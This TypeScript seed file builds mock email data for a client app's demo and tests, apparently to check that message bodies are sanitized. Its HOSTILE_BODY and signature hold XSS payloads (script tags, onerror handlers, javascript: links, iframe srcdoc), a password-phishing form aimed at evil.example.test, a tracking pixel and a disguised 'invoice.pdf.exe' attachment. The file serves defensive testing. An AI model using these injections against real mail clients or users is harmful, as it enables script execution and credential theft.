// One e-mail thread of the demo user shown in full on its page (a hostile body among its
// messages), and the demo account's signature. Ids 56000–56999.
import type { MockDb } from './db.ts';
import { DEMO_EMAIL_ACCOUNT } from './seedConversations.ts';

export interface MockEmailAttachment {
  id: number;
  filename: string;
  content_type: string;
  url: string;
}

export interface MockThreadMessage {
  id: number;
  email_account_id: number;
  from_address: string;
  from_name: string;
  to_recipients: string[];
  cc_recipients: string[];
  bcc_recipients: string[];
  is_from_user: boolean;
  is_read: boolean;
  sent_at: string;
  preview: string;
  body_html: string;
  body_plain_text: string;
  has_attachments: boolean;
  attachments: MockEmailAttachment[];
  opens_tracked: boolean;
  email_open_events: { id: number; opened_at: string }[];
}

export interface MockEmailThreadDetail {
  id: number;
  user_id: number;
  subject: string;
  email_account_id: number;
  email_messages: MockThreadMessage[];
}

export interface MockEmailSignature {
  email_account_id: number;
  signature_html: string;
}

export const EMAIL_IDS = { thread: 56000, first: 56001, sent: 56002, hostile: 56003 } as const;

const ANN = 'ann.lee@example.test';

// What a hostile sender may put in a body: none of it may run or reach outside its block.
export const HOSTILE_BODY = `<html><head><meta name="viewport" content="width=2000"><style>body{display:none}</style></head><body>
<div style="max-width: 2000px"><p>Dana, the signed contract is attached.</p>
<p><a href="javascript:window.__emailScriptRan='link'">Open the portal</a> or <a href="https://portal.example.test/contracts">view it online</a>.</p>
<script>window.__emailScriptRan = 'script'</script>
<img src="x" onerror="window.__emailScriptRan='onerror'">
<svg><script>window.__emailScriptRan = 'svg'</script></svg>
<iframe srcdoc="<script>parent.__emailScriptRan='frame'</script>"></iframe>
<form action="https://evil.example.test"><input name="password" placeholder="Password"><button>Sign in</button></form>
<div id="fixed-box" style="position:fixed;top:0;left:0;width:160px;height:40px;background:#fde68a">Fixed box</div>
<img alt="tracker" src="https://api.example.test/api/v2/emails/open/56003.png" width="1" height="1">
</div>
<div class="gmail_quote gmail_quote_container">On Mon, Dana wrote: the earlier message</div>
</body></html>`;

const SIGNATURE = `<p><b>Dana Demo</b> · Quon</p><p><a href="https://quon.app">quon.app</a> <a href="javascript:window.__signatureRan=1">x</a></p><img src="x" onerror="window.__signatureRan=1">`;

function message(id: number, fields: Partial<MockThreadMessage>): MockThreadMessage {
  return {
    id,
    email_account_id: DEMO_EMAIL_ACCOUNT.id,
    from_address: ANN,
    from_name: 'Ann Lee',
    to_recipients: [DEMO_EMAIL_ACCOUNT.email_address],
    cc_recipients: [],
    bcc_recipients: [],
    is_from_user: false,
    is_read: true,
    sent_at: '2026-03-02T09:00:00Z',
    preview: '',
    body_html: '',
    body_plain_text: '',
    has_attachments: false,
    attachments: [],
    opens_tracked: false,
    email_open_events: [],
    ...fields,
  };
}

export function withEmails(base: MockDb): MockDb {
  const { thread, first, sent, hostile } = EMAIL_IDS;
  return {
    ...base,
    emailSignatures: [{ email_account_id: DEMO_EMAIL_ACCOUNT.id, signature_html: SIGNATURE }],
    emailThreadDetails: [
      {
        id: thread,
        user_id: 1,
        subject: 'Contract for the Harbor listing',
        email_account_id: DEMO_EMAIL_ACCOUNT.id,
        email_messages: [
          message(first, {
            preview: 'Could you send the April numbers? &amp; the contract',
            body_plain_text:
              'Hi Dana,\n\nCould you send the April numbers and the contract?\n\nThanks,\nAnn\n\nOn Sun, Mar 1, 2026 at 6:00 PM Dana Demo wrote:\n> Happy to help.',
            has_attachments: true,
            attachments: [
              {
                id: 56101,
                filename: 'april-numbers.pdf',
                content_type: 'application/pdf; name=april-numbers.pdf',
                url: 'https://files.example.test/april-numbers.pdf',
              },
            ],
          }),
          message(sent, {
            from_address: DEMO_EMAIL_ACCOUNT.email_address,
            from_name: 'Dana Demo',
            to_recipients: [ANN],
            cc_recipients: ['ben.ortiz@example.test'],
            bcc_recipients: [],
            is_from_user: true,
            sent_at: '2026-03-02T10:15:00Z',
            preview: 'Here are the April numbers.',
            body_html: '<p>Here are the April numbers. The contract follows tomorrow.</p>',
            opens_tracked: true,
            email_open_events: [
              { id: 56201, opened_at: '2026-03-02T11:00:00Z' },
              { id: 56202, opened_at: '2026-03-03T08:30:00Z' },
            ],
          }),
          message(hostile, {
            is_read: false,
            sent_at: '2026-03-03T14:20:00Z',
            preview: 'Dana, the signed contract is attached.',
            body_html: HOSTILE_BODY,
            has_attachments: true,
            attachments: [
              {
                id: 56102,
                filename: 'invoice.pdf.exe',
                content_type: 'application/x-msdownload',
                url: 'https://files.example.test/invoice.pdf.exe',
              },
            ],
          }),
        ],
      },
    ],
  };
}
